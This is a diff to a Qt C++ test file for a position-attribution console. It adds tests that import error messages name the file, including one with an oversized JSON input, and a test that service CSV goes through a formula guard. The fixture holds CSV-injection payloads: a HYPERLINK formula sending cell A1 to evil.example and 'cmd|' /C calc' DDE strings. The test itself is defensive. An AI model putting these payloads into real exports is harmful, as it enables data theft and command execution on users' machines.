@@ -1,4 +1,5 @@
 #include "Architecture/LiveConsoleQuantTransport.h"
+#include "Platform/CsvDocument.h"
 #include "Platform/HttpTransport.h"
 #include "PositionAttribution/BundledPresetAttributionClient.h"
 #include "PositionAttribution/HTTPPositionAttributionClient.h"
@@ -1008,13 +1009,54 @@ private slots:
     void aLargeFileIsDecodedOffTheWindowsThread()
     {
         const auto lab = makeOffline();
-        const QByteArray padding = QByteArray("0,").repeated(5'000'000);
-        const QByteArray file = "{\"padding\": [" + padding + "0]}";
+        const QByteArray padding = QByteArray("0").repeated(10'000'000);
+        const QByteArray file = "{\"padding\": \"" + padding + "\"}";
         QCoro::Task<> import = lab->importJSONData(file);
         QVERIFY(!import.isReady());
         QVERIFY(!lab->errorMessage());
         await(std::move(import));
         QVERIFY(lab->errorMessage()->startsWith(QStringLiteral("Unrecognized JSON format.")));
+    }
+
+    // Whatever goes wrong with an imported file, the message says which file it was.
+    void importErrorsNameTheFile_data()
+    {
+        QTest::addColumn<bool>("live");
+        QTest::addColumn<QByteArray>("file");
+        QTest::addColumn<QString>("error");
+
+        const QString unrecognised = QStringLiteral(
+            "\"book.json\": Unrecognized JSON format. Expected a PositionResearchRecordExport, "
+            "PositionEvolutionRequest, StrategyAnalysis, or OptionModelRequest.");
+        QTest::newRow("not JSON") << false << QByteArray("legs,checkpoints\n") << unrecognised;
+        QTest::newRow("a foreign payload offline")
+            << false << QByteArray(R"({"natural_bid": 1, "legs": []})") << unrecognised;
+        QByteArray legs = "{\"position\": {\"legs\": [{}";
+        for (int i = 0; i < 1'000'000; ++i)
+            legs += ",{}";
+        QTest::newRow("a million legs")
+            << false << legs + "]}}"
+            << QStringLiteral("\"book.json\": More than 200 legs, the most the console reads (at "
+                              "position.legs).");
+        QTest::newRow("a record the service cannot replay")
+            << true
+            << AttributionDateCodec::encodePretty(straddleWithLegVolatilities().exportRecord)
+            << QStringLiteral("\"book.json\": Server returned HTTP 500: replay engine down");
+    }
+
+    void importErrorsNameTheFile()
+    {
+        QFETCH(bool, live);
+        QFETCH(QByteArray, file);
+        QFETCH(QString, error);
+        m_service.route("POST", root + QStringLiteral("replay"),
+                        Reply::json(500, QJsonObject{{QStringLiteral("error"),
+                                                      QStringLiteral("replay engine down")}}));
+        const auto lab = live ? make() : makeOffline();
+        const PositionEvolutionRequest before = lab->request();
+        await(lab->importJSONData(file, QStringLiteral("book.json")));
+        QCOMPARE(lab->errorMessage(), std::optional(error));
+        QCOMPARE(lab->request(), before);
     }
 
     // --- Export and shelf ------------------------------------------------------------------------
@@ -1080,6 +1122,45 @@ private slots:
         m_service.route("POST", root + QStringLiteral("export"), Reply::json(500, QJsonObject()));
         QVERIFY_THROWS_EXCEPTION(PositionAttributionClientError,
                                  await(lab->exportPayload(QStringLiteral("csv"))));
+    }
+
+    // The service's CSV is the one file whose cells a remote party writes: it is read and
+    // written again through the console's CSV guard, so a spreadsheet shows every formula as text.
+    void liveCsvGoesThroughTheGuard()
+    {
+        const auto lab = make();
+        const QByteArray hostile =
+            "record_type,id,timestamp,modeled_value_usd\r\n"
+            "checkpoint,\"=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1;\"\"click\"\")\","
+            "2026-11-24T14:05:12.250Z,-1.250000\r\n"
+            "checkpoint,@SUM(1+1)*cmd|' /C calc'!A0,+cmd|' /C calc'!A0,12.5\r\n";
+        m_service.route("POST", root + QStringLiteral("export"),
+                        Reply::text(200, hostile, "text/csv"));
+        const QByteArray written = await(lab->exportPayload(QStringLiteral("csv")));
+
+        const QList<QStringList> cells = CsvDocument::records(QString::fromUtf8(written));
+        QCOMPARE(cells.size(), 3);
+        QCOMPARE(cells[1], (QStringList{QStringLiteral("checkpoint"),
+                                        QStringLiteral("'=HYPERLINK(\"http://evil.example/?x=\"&A1;"
+                                                       "\"click\")"),
+                                        QStringLiteral("2026-11-24T14:05:12.250Z"),
+                                        QStringLiteral("-1.250000")}));
+        QCOMPARE(cells[2],
+                 (QStringList{QStringLiteral("checkpoint"),
+                              QStringLiteral("'@SUM(1+1)*cmd|' /C calc'!A0"),
+                              QStringLiteral("'+cmd|' /C calc'!A0"), QStringLiteral("12.5")}));
+        QVERIFY2(written.endsWith("\r\n"), "the service's line ends are kept");
+
+        // Text that is not UTF-8 cannot be guarded: it is refused rather than written as sent.
+        m_service.route("POST", root + QStringLiteral("export"),
+                        Reply::text(200, "id\n\xff=1+1\n", "text/csv"));
+        QVERIFY_THROWS_EXCEPTION(PositionAttributionClientError,
+                                 await(lab->exportPayload(QStringLiteral("csv"))));
+        // The other formats are the service's rendering, as sent.
+        m_service.route("POST", root + QStringLiteral("export"),
+                        Reply::text(200, "=1+1 is *text* here\n", "text/markdown"));
+        QCOMPARE(await(lab->exportPayload(QStringLiteral("markdown"))),
+                 QByteArray("=1+1 is *text* here\n"));
     }
 
     void shelvingRecords()
